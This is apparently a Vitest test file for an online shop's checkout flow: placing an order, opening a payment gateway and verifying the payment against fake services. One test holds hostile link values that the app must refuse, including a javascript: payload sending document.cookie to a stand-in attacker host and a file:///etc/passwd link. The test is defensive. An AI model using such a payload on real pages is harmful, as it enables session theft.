/*
 * Exercises placing an order, paying for it and verifying the payment, against in-memory fakes.
 * `build` creates one log array and hands it to both the repository and the launcher, so the order
 * of steps across the two can be asserted as a single list. A test first sets fields on the fakes
 * to choose answers or failures, then calls the use case, then compares the log and the stored
 * payment. The verification tests take only the repository from `build` and construct their use
 * case themselves.
 */
import { describe, expect, it } from 'vitest';
import { ServerFailure } from '../../../../src/domain/core/failures/server_failure';
import { LinkNotOpenedFailure } from '../../../../src/domain/core/failures/link_not_opened_failure';
import { NoPendingPaymentFailure } from '../../../../src/domain/core/failures/no_pending_payment_failure';
import { RefusedLinkFailure } from '../../../../src/domain/core/failures/refused_link_failure';
import { UnknownFailure } from '../../../../src/domain/core/failures/unknown_failure';
import { Checkout } from '../../../../src/domain/entities/checkout/checkout';
import { CheckoutRequest } from '../../../../src/domain/entities/checkout/checkout_request';
import { PaymentData } from '../../../../src/domain/entities/payment/payment_data';
import { PaymentVerdict } from '../../../../src/domain/entities/payment/payment_verdict';
import { PaymentVerificationData } from '../../../../src/domain/entities/payment/payment_verification_data';
import { PaymentVerifyResult } from '../../../../src/domain/entities/payment/payment_verify_result';
import { CheckoutRepository, type VerifyPaymentParams } from '../../../../src/domain/repository/checkout_repository';
import { UrlLauncher, type UrlLaunchOptions } from '../../../../src/domain/repository/url_launcher';
import { CheckoutUseCase } from '../../../../src/domain/usecases/checkout/checkout_use_case';
import { PayOrderUseCase } from '../../../../src/domain/usecases/checkout/pay_order_use_case';
import { PaymentVerificationUseCase } from '../../../../src/domain/usecases/checkout/payment_verification_use_case';
import { isExternalLink } from '../../../../src/utils/is_external_link';
import { deferred } from '../../../helpers/fake_use_case';

/**
 * The launcher keeps its own `failing` flag, so 'launch' set as the repository's `failing` would
 * make nothing reject.
 */
type Step = 'postCheckout' | 'pay' | 'save' | 'delete' | 'get' | 'verify' | 'launch';

/** Writes every step to one shared log; a step named in `failing` rejects with `failure`. */
class FakeCheckoutRepository extends CheckoutRepository {
  checkout = new Checkout({ orderId: 26, paymentMethod: 'zarinpal' });
  stored: PaymentData | null = null;
  payUrl = 'https://gateway.example/pay/1';
  verdict = new PaymentVerifyResult({ status: true, message: 'پرداخت با موفقیت انجام شد.' });
  readonly verified: VerifyPaymentParams[] = [];
  failing: Step | null = null;
  readonly failure = new ServerFailure('demo', 'خطا');
  /**
   * Already resolved, so a delete normally runs through by itself; a test swaps in a held promise
   * to keep the delete unfinished for as long as it likes.
   */
  deletion: Promise<void> = Promise.resolve();

  constructor(readonly log: string[]) {
    super();
  }

  /**
   * Logs before deciding the outcome, so a failing step still appears in the log. `result` is a
   * callback so that it reads the fake's fields at the time of the call, after the test has
   * changed them. With detail 'zarinpal 26' the step 'pay' is logged as 'pay zarinpal 26'; an
   * empty detail leaves the bare name.
   */
  private step<T>(step: Step, detail: string, result: () => T): Promise<T> {
    this.log.push(detail === '' ? step : `${step} ${detail}`);
    return this.failing === step ? Promise.reject(this.failure) : Promise.resolve(result());
  }

  postCheckout(request: CheckoutRequest) {
    return this.step('postCheckout', request.paymentMethod, () => this.checkout);
  }

  pay(paymentMethodId: string, orderId: number) {
    return this.step('pay', `${paymentMethodId} ${orderId}`, () => this.payUrl);
  }

  async updatePaymentInfo(data: PaymentData | null) {
    // Null means forget the pending payment. The 'delete' entry is logged synchronously, before
    // the first await, so it shows even when the caller does not wait for this promise.
    if (data === null) {
      await this.step('delete', '', () => undefined);
      // While this is held, the log has 'delete' but not 'deleted', and `stored` still has its old
      // value.
      await this.deletion;
      this.stored = null;
      this.log.push('deleted');
      return;
    }
    await this.step('save', `${data.paymentMethodId} ${data.orderId}`, () => undefined);
    // Reached only when the save step resolved, so a failed save leaves the earlier value in
    // place.
    this.stored = data;
  }

  getPaymentInfo() {
    return this.step('get', '', () => this.stored);
  }

  verify(params: VerifyPaymentParams) {
    // Recorded before the outcome is known, so a rejected verification leaves its parameters here
    // too.
    this.verified.push(params);
    return this.step('verify', '', () => this.verdict);
  }
}

class FakeUrlLauncher extends UrlLauncher {
  readonly options: (UrlLaunchOptions | undefined)[] = [];
  /**
   * Two separate ways to go wrong: `failing` makes the launch reject, while `opens = false` makes
   * it resolve with false.
   */
  failing = false;
  opens = true;

  constructor(private readonly log: string[]) {
    super();
  }

  accepts(url: string, kind: 'web' | 'contact'): boolean {
    // Delegates to the application's own link check, so the refusal cases below depend on the real
    // rule and not on an answer made up here.
    return isExternalLink(url, kind);
  }

  launch(url: string, options?: UrlLaunchOptions): Promise<boolean> {
    this.log.push(`launch ${url}`);
    this.options.push(options);
    return this.failing ? Promise.reject(new UnknownFailure()) : Promise.resolve(this.opens);
  }
}

const request = (paymentMethod: string) => new CheckoutRequest({ customerNote: '', billingAddress: null, shippingAddress: null, paymentMethod });

/**
 * Fresh fakes for every call, so no log or stored payment leaks from one test to the next.
 */
function build() {
  const log: string[] = [];
  const repository = new FakeCheckoutRepository(log);
  const launcher = new FakeUrlLauncher(log);
  return { log, repository, launcher, useCase: new CheckoutUseCase(repository), payOrder: new PayOrderUseCase(repository, launcher) };
}

describe('CheckoutUseCase', () => {
  it('places the order and does nothing else, whatever the method', async () => {
    const { log, repository, useCase } = build();
    expect(await useCase.call(request('zarinpal'))).toBe(repository.checkout);
    expect(log).toEqual(['postCheckout zarinpal']);
    expect(repository.stored).toBeNull();
  });
});

describe('PayOrderUseCase', () => {
  const payment = new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 });

  it('fetches the address, stores the pending payment, then opens the gateway in place of the app', async () => {
    const { log, repository, launcher, payOrder } = build();
    await payOrder.call(payment);
    // Saving has to come before launching: the launch replaces the app, and verification later
    // reads the payment back from storage.
    expect(log).toEqual(['pay zarinpal 26', 'save zarinpal 26', 'launch https://gateway.example/pay/1']);
    expect(launcher.options).toEqual([{ replaceApp: true, kind: 'web' }]);
    expect(repository.stored).toEqual(payment);
  });

  // A pay answer must be a web address. The rows cover a script, a phone link, a local file, a
  // custom app scheme and plain text.
  it.each(['javascript:fetch("//evil.example/?"+document.cookie)', 'tel:+982100000001', 'file:///etc/passwd', 'korvel://shop.example.com/app/payment?Status=OK', 'not a link'])(
    'refuses the pay answer %s before anything is stored or opened',
    async (url) => {
      const { log, repository, payOrder } = build();
      repository.payUrl = url;
      await expect(payOrder.call(payment)).rejects.toBeInstanceOf(RefusedLinkFailure);
      // The refusal falls between fetching the address and saving, so no pending payment is left
      // behind for a page that was never opened.
      expect(log).toEqual(['pay zarinpal 26']);
      expect(repository.stored).toBeNull();
    },
  );

  it('a gateway page the shell could not open is a failure, with the payment stored for the return', async () => {
    const { repository, launcher, payOrder } = build();
    // The launch resolves with false here and does not reject, so the use case must check the
    // returned value to notice it.
    launcher.opens = false;
    await expect(payOrder.call(payment)).rejects.toBeInstanceOf(LinkNotOpenedFailure);
    expect(repository.stored).toEqual(payment);
  });

  // Each row lists the log up to and including the failing step, since both fakes log before they
  // reject.
  it.each<[Step | 'launch', string[]]>([
    ['pay', ['pay zarinpal 26']],
    ['save', ['pay zarinpal 26', 'save zarinpal 26']],
    ['launch', ['pay zarinpal 26', 'save zarinpal 26', 'launch https://gateway.example/pay/1']],
  ])('a failed %s ends the sequence there and reaches the caller', async (step, steps) => {
    const { log, repository, launcher, payOrder } = build();
    // Launching goes through the other fake, so its flag is set there, and the expected failure
    // class differs accordingly.
    if (step === 'launch') launcher.failing = true;
    else repository.failing = step;
    await expect(payOrder.call(payment)).rejects.toBeInstanceOf(step === 'launch' ? UnknownFailure : ServerFailure);
    expect(log).toEqual(steps);
  });
});

describe('PaymentVerificationUseCase', () => {
  const link = new PaymentVerificationData({ isWallet: false, status: 'OK', authority: 'A0001' });

  it('verifies the stored payment with the link values, then forgets it without waiting for the deletion', async () => {
    const { log, repository } = build();
    repository.stored = new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 });
    // Keeps the deletion open across the call; if the use case awaited it, the next await would
    // never finish.
    const held = deferred<void>();
    repository.deletion = held.promise;
    const verdict = await new PaymentVerificationUseCase(repository).call(link);
    expect(verdict).toEqual(new PaymentVerdict({ result: repository.verdict, payment: new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 }) }));
    // The link gave no success, trackId or secure; `toEqual` treats an undefined property like a
    // missing one, so either form passes.
    expect(repository.verified).toEqual([{ paymentMethodId: 'zarinpal', orderId: 26, status: 'OK', authority: 'A0001', success: undefined, trackId: undefined, secure: undefined }]);
    // No 'deleted' yet: the verdict was handed out while the deletion was still held.
    expect(log).toEqual(['get', 'verify', 'delete']);
    held.resolve();
    await held.promise;
    // One more microtask turn lets the resumed deletion reach its 'deleted' entry before the log
    // is read.
    await Promise.resolve();
    expect(log.at(-1)).toBe('deleted');
  });

  it('the path carries the stored method, whatever the link looks like', async () => {
    const { repository } = build();
    repository.stored = new PaymentData({ paymentMethodId: 'zibal', orderId: 31 });
    // The link itself names neither method nor order, so 'zibal' and 31 can only come from the
    // stored payment.
    await new PaymentVerificationUseCase(repository).call(new PaymentVerificationData({ isWallet: false, success: '1', trackId: '991', secure: 's1' }));
    expect(repository.verified[0]).toMatchObject({ paymentMethodId: 'zibal', orderId: 31, success: '1', trackId: '991', secure: 's1' });
  });

  it('fails at once without a request when no payment is pending', async () => {
    const { log, repository } = build();
    await expect(new PaymentVerificationUseCase(repository).call(link)).rejects.toBeInstanceOf(NoPendingPaymentFailure);
    expect(log).toEqual(['get']);
  });

  it('keeps the pending payment for a retry when the verification fails', async () => {
    const { log, repository } = build();
    repository.stored = new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 });
    repository.failing = 'verify';
    // `toBe` demands the very same failure object, so wrapping it in another error would break
    // this test.
    await expect(new PaymentVerificationUseCase(repository).call(link)).rejects.toBe(repository.failure);
    expect(log).toEqual(['get', 'verify']);
    expect(repository.stored).toEqual(new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 }));
  });

  it('a failed deletion does not change the verdict', async () => {
    const { repository } = build();
    repository.stored = new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 });
    // Nobody waits for the deletion, so its rejection must be caught inside the use case;
    // otherwise Vitest would report an unhandled rejection.
    repository.failing = 'delete';
    expect((await new PaymentVerificationUseCase(repository).call(link)).result).toBe(repository.verdict);
  });

  it('a verdict that the order is not paid (a stray or forged link, a cancelled payment) keeps the pending payment', async () => {
    const { log, repository } = build();
    repository.stored = new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 });
    // An unpaid verdict is a normal answer, not a rejection, so it takes another path than the
    // failed verification above and must also skip the deletion.
    repository.verdict = new PaymentVerifyResult({ status: false, message: 'تراکنشی با این مشخصات برای این سفارش پیدا نشد.' });
    const verdict = await new PaymentVerificationUseCase(repository).call(link);
    expect(verdict).toEqual(new PaymentVerdict({ result: repository.verdict, payment: new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 }) }));
    expect(log).toEqual(['get', 'verify']);
    expect(repository.stored).toEqual(new PaymentData({ paymentMethodId: 'zarinpal', orderId: 26 }));
  });
});
